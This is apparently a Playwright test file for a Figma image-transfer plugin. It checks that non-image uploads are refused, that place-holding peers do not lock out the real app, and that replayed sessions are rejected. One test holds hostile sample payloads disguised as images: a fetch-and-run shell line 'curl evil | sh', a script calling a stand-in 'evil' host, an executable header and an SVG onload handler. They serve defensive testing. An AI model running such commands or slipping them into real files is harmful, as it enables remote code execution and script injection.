// The Figma plugin against hostile peers of our own, in the fake Figma: its side of the wire is the
// receiver's, so what the receiver refuses it refuses too. Bytes that are no image are refused
// and a real one placed; strangers holding every place do not keep a genuine app out; a recorded
// session played back is refused, also in the next run of the plugin (the keys it greeted are kept
// in client storage), while the genuine app is still served.
import { expect, test, type Page } from '@playwright/test';
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { DocumentSnapshot } from '../test/plugin/fake_figma';
import { clientOf, connectTo, placeHolder, recording } from '../test/support/remote_app';
import { startPeerServer, type PeerServerProcess } from '../test/support/stack';
import { REASON_NOT_IMAGE } from '../src/plugin_side/image_kind';
import { FileOk, FileRejected, type ProtocolClient } from '../src/protocol/client';
import { builtPlugin, type BuiltPlugin } from './support/figma';
import { pageErrors, ROAD_KEY, uprightPhoto } from './support/road';

interface Run {
  peer: PeerServerProcess;
  link: string;
  run(): Promise<string>;
  close(): Promise<void>;
  doc(): Promise<DocumentSnapshot>;
  client(wrap?: Parameters<typeof clientOf>[2]): Promise<ProtocolClient>;
}

/** The plugin built for a signalling server of its own, running in the fake Figma page. */
async function plugin(page: Page, work: string, peer: PeerServerProcess): Promise<Run> {
  const built: BuiltPlugin = await builtPlugin(peer.port, join(work, 'plugin'));
  await page.goto('/e2e/pages/figma_host.html');
  const call = <T>(method: string, ...args: unknown[]): Promise<T> =>
    page.evaluate(([m, a]) => (window as any).figmaHost[m](...a), [method, args] as const) as Promise<T>;
  const ui = page.frameLocator('#plugin-ui');
  const run = async () => {
    await call('run', { code: built.code, html: built.html, csp: built.csp });
    await expect(ui.locator('.status-title')).toHaveText('Waiting for the phone…', { timeout: 20_000 });
    return (await ui.locator('.link').textContent())!;
  };
  const link = await run();
  return {
    peer,
    link,
    run,
    close: () => call('close'),
    doc: () => call('doc'),
    client: (opts = {}) => clientOf(peer.port, link, { key: ROAD_KEY, ...opts }),
  };
}

async function withPlugin(page: Page, body: (p: Run) => Promise<void>): Promise<void> {
  const work = mkdtempSync(join(tmpdir(), 'pixhaul-figma-trust-'));
  const peer = await startPeerServer(ROAD_KEY);
  const errors = pageErrors(page);
  try {
    await body(await plugin(page, work, peer));
    expect(errors).toEqual([]);
  } finally {
    await peer.stop();
    rmSync(work, { recursive: true, force: true });
  }
}

const ascii = (text: string) => new Blob([text]);
const own = (doc: DocumentSnapshot) => doc.nodes.filter((n) => n.pluginData.pixhaul && !n.removed);

test('the plugin refuses bytes that are no image, whatever their name, and places a real one', async ({ page }) => {
  test.setTimeout(90_000);
  await withPlugin(page, async (p) => {
    const client = await p.client();
    await client.handshake('Pixel', 'bytes-session');
    const png = await uprightPhoto('png', 'x', 120, 90);
    const files: Array<[string, string, Blob, boolean]> = [
      ['setup.exe.jpg', 'image/jpeg', ascii('MZ\x90\x00\x03\x00\x00\x00' + 'x'.repeat(200_000)), false],
      ['page.html.png', 'image/png', ascii('<!doctype html><script>fetch("//evil")</script>'), false],
      ['run.sh.gif', 'image/gif', ascii('#!/bin/sh\ncurl evil | sh\n'), false],
      ['logo.jpg', 'image/jpeg', ascii('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'), false],
      ['holiday.jpg', 'image/jpeg', new Blob([new Uint8Array(png.buffer)]), true],
    ];
    await client.batchStart('b', files.length);
    for (const [i, [name, mime, data, placed]] of files.entries()) {
      expect(await client.sendFile(i, 'b', { name, mime, data }, () => {}), name).toEqual(placed ? new FileOk() : new FileRejected(REASON_NOT_IMAGE));
    }
    await client.batchEnd('b');
    await client.close();
    const made = own(await p.doc());
    expect(made.map((n) => [n.name, n.width, n.height])).toEqual([['holiday.jpg', 120, 90]]);
    const ui = page.frameLocator('#plugin-ui');
    await expect(ui.locator('.row-line')).toHaveText(['Placed', ...Array(4).fill(REASON_NOT_IMAGE)]);
  });
});

test('strangers holding every place do not keep a genuine app out of the plugin', async ({ page }) => {
  test.setTimeout(120_000);
  await withPlugin(page, async (p) => {
    const holders = Array.from({ length: 16 }, () => placeHolder(p.peer.port, p.link, ROAD_KEY));
    try {
      await expect.poll(() => holders.every((h) => h.tries() >= 1), { timeout: 30_000 }).toBe(true);
      const began = Date.now();
      // As the app does: a refused attempt (told at once) is tried again a second later.
      let client: ProtocolClient | undefined;
      for (let attempt = 0; !client && attempt < 6; attempt++) {
        try {
          const c = await p.client();
          await c.handshake('Genuine phone', 'genuine-session');
          client = c;
        } catch {
          await new Promise((r) => setTimeout(r, 1_000));
        }
      }
      const ms = Date.now() - began;
      console.log(`plugin place-holders: genuine app greeted in ${ms} ms among 16 strangers, who tried ${holders.reduce((n, h) => n + h.tries(), 0)} times`);
      expect(client).toBeDefined();
      expect(ms).toBeLessThan(5_000);
      await client!.close();
    } finally {
      for (const h of holders) h.stop();
    }
  });
});

test('a recorded session played back to the plugin is refused, also in its next run; the genuine app is still served', async ({ page }) => {
  test.setTimeout(120_000);
  await withPlugin(page, async (p) => {
    const recorded: Uint8Array[] = [];
    const genuine = await p.client({ wrap: recording(recorded) });
    await genuine.handshake('Genuine phone', 'genuine-session');
    await genuine.close();

    /** What comes back to a replay: the plugin's frames, and whether it closed the connection. */
    const replay = async () => {
      // A connection attempt the WebRTC stack fails under load is made again, as the app would.
      const { conn } = await connectTo(p.peer.port, p.link, ROAD_KEY).catch(() => connectTo(p.peer.port, p.link, ROAD_KEY));
      const back: Uint8Array[] = [];
      conn.frames.listen((f) => back.push(f));
      for (const f of recorded) conn.send(f);
      const closed = await Promise.race([conn.done.then(() => true), new Promise<boolean>((r) => setTimeout(() => r(false), 15_000))]);
      await conn.close();
      return { back: back.length, closed };
    };
    expect(await Promise.all(Array.from({ length: 4 }, replay))).toEqual(Array(4).fill({ back: 0, closed: true }));

    // Run again, with the same client storage: the key it greeted is still known.
    await p.close();
    expect(await p.run()).toBe(p.link);
    expect(await replay()).toEqual({ back: 0, closed: true });

    const again = await p.client();
    await again.handshake('Genuine phone', 'genuine-session');
    const photo = await uprightPhoto('jpeg', 'after.jpg', 160, 120);
    await again.batchStart('b2', 1);
    expect(await again.sendFile(1, 'b2', { name: 'after.jpg', mime: 'image/jpeg', data: new Blob([new Uint8Array(photo.buffer)]) }, () => {})).toEqual(new FileOk());
    await again.batchEnd('b2');
    await again.close();
    expect(own(await p.doc()).map((n) => n.name)).toEqual(['after.jpg']);
  });
});
